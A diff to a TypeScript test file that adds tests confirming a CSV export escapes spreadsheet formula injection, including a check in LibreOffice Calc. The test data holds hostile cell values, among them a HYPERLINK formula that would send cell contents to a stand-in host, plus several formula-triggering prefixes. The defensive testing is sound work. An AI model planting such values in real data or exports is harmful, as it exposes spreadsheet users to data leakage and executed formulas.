@@ -7,6 +7,12 @@ import { eq } from 'drizzle-orm';
 
 import { articles, favorites } from '@/data/db/schema';
 import { at, insertFixtureCatalog, insertHistory, openMigratedDb } from '@/test-support/catalogFixture';
+import {
+  cellTexts,
+  FRENCH_CSV_FILTER,
+  hasLibreOffice,
+  openedInLibreOffice,
+} from '@/test-support/libreOffice';
 
 const root = path.resolve(__dirname, '..');
 const tsx = path.join(root, 'node_modules', '.bin', 'tsx');
@@ -132,4 +138,87 @@ describe('changes', () => {
     expect(missing.code).toBe(1);
     expect(missing.stderr.trim().split('\n')).toHaveLength(1);
   });
+});
+
+/**
+ * Names as a catalog edition (or a hand-edited seed) could carry them: each would run in a
+ * spreadsheet if written as it is. a1 rises, a4 and a5 fall: their gaps are negative figures.
+ */
+const HOSTILE: [string, Partial<typeof articles.$inferInsert>][] = [
+  ['a1', { name: '=HYPERLINK("http://example.test/?"&A1,"Cliquez")' }],
+  ['a4', { name: '=2+3', unit: '+1' }],
+  ['a5', { name: '@SUM(1)', refNumber: '-2.1' }],
+  ['a7', { name: '\t=1+1', unit: '-3+3' }],
+];
+
+describe('changes as CSV, opened in a spreadsheet', () => {
+  let hostileDb: string;
+  let csv: string;
+
+  beforeAll(async () => {
+    hostileDb = path.join(dir, 'hostile.db');
+    fs.copyFileSync(db, hostileDb);
+    const opened = await openMigratedDb(hostileDb);
+    for (const [id, values] of HOSTILE)
+      await opened.db.update(articles).set(values).where(eq(articles.id, id));
+    opened.sqlite.close();
+    const result = changes('--db', hostileDb, '--format', 'csv');
+    expect(result.code).toBe(0);
+    csv = result.stdout;
+  });
+
+  it('writes every text that could run behind an apostrophe, and the falls as figures', () => {
+    const rows = csv
+      .replace(/^\uFEFF/, '')
+      .split('\r\n')
+      .slice(1, -1)
+      .map((line) => line.split(';'));
+    // Fields with quotes or a tab come quoted (papaparse); the first character inside counts.
+    const unquoted = (cell: string) => cell.replace(/^"(.*)"$/s, '$1').replace(/""/g, '"');
+    const texts = rows.flatMap((row) => row.slice(0, 5)).map(unquoted);
+    expect(texts.filter((text) => /^[=+\-@\t\r]/.test(text))).toEqual([]);
+    expect(texts).toEqual(
+      expect.arrayContaining([
+        `'=HYPERLINK("http://example.test/?"&A1,"Cliquez")`,
+        "'=2+3",
+        "'+1",
+        "'@SUM(1)",
+        "'-2.1",
+        "'\t=1+1",
+        "'-3+3",
+      ]),
+    );
+    const gaps = Object.fromEntries(rows.map((row) => [unquoted(row[1]), row.slice(7, 9)]));
+    expect(gaps).toEqual({
+      [`'${HOSTILE[0][1].name}`]: ['30', '20,00'],
+      "'=2+3": ['-5000', '-5,88'],
+      "'@SUM(1)": ['-9000', '-20,00'],
+      "'\t=1+1": ['350', '10,00'],
+    });
+  });
+
+  (hasLibreOffice ? it : it.skip)(
+    'shows the names as written in LibreOffice Calc, with no formula, and the falls as numbers',
+    () => {
+      const file = path.join(dir, 'changements.csv');
+      fs.writeFileSync(file, csv);
+      const content = openedInLibreOffice(file, FRENCH_CSV_FILTER);
+      expect(content).not.toContain('table:formula');
+      const shown = cellTexts(content);
+      // Calc shows the apostrophe the file wrote: the text is read, never run.
+      expect(shown).toEqual(
+        expect.arrayContaining([
+          `'=HYPERLINK("http://example.test/?"&A1,"Cliquez")`,
+          "'=2+3",
+          "'@SUM(1)",
+          "'-3+3",
+        ]),
+      );
+      // Run, the link would read "Cliquez" and 2+3 would read 5.
+      expect(shown).not.toContain('Cliquez');
+      expect(shown).not.toContain('5');
+      expect(content).toMatch(/office:value-type="float" office:value="-9000"/);
+    },
+    180_000,
+  );
 });
